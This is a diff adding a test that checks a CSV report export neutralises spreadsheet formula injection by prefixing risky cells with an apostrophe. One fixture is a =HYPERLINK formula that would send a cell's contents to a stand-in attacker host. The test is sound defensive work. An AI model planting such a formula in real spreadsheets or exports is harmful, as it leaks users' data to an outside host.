@@ -105,6 +105,42 @@ describe('reports', () => {
     expect(rows.map((r) => r[7])).toEqual(['Bus "12", late\nagain', 'Bus "12", late\nagain']);
   });
 
+  test('typed text that a spreadsheet would run gets a leading apostrophe; the service values stay', async () => {
+    const link = '=HYPERLINK("http://evil.example/?d="&A1,"Details")';
+    const cust = await customerOf(svc, 'member', link);
+    await svc.db
+      .insertInto('visits')
+      .values({
+        uid: svc.uid.member,
+        cust_id: cust,
+        visited_at: svc.clock.now.getTime(),
+        geoloc: '-33.8688,-151.2093',
+        saved_geoloc: '-33.8688,-151.2093',
+        product_used: '+91 cement',
+        current_supplier: '@Supplier',
+        requirement1: '-5 units',
+        remarks: '\tpaid; \rlater; plain - text',
+        saved_at: svc.clock.now.getTime(),
+      })
+      .execute();
+    const admin = await consoleAs(svc, 'admin');
+    const res = await consolePost(svc, 'reports/requirements/csv', {}, admin.session);
+    const [header, row]: string[][] = parse(res.body, { bom: true });
+    const cell = (label: string) => row![header!.indexOf(label)];
+    expect(cell('Customer')).toBe(`'${link}`);
+    expect(cell('Product used')).toBe("'+91 cement");
+    expect(cell('Current supplier')).toBe("'@Supplier");
+    expect(cell('Requirements')).toBe("'-5 units");
+    expect(cell('Remarks')).toBe("'\tpaid; \rlater; plain - text");
+    expect(cell('Member')).toBe('Mia Member');
+    expect(cell('Position')).toBe('-33.8688,-151.2093');
+    // The table shows the values as they are stored.
+    expect(((await admin('reports/requirements')).data as Page).rows[0]).toMatchObject({
+      customer: link,
+      requirements: '-5 units',
+    });
+  });
+
   test.each([
     [{ from: '2026-02-30' }, 'From is not a day'],
     [{ from: '2026-03-05', to: '2026-03-01' }, 'To is before From'],
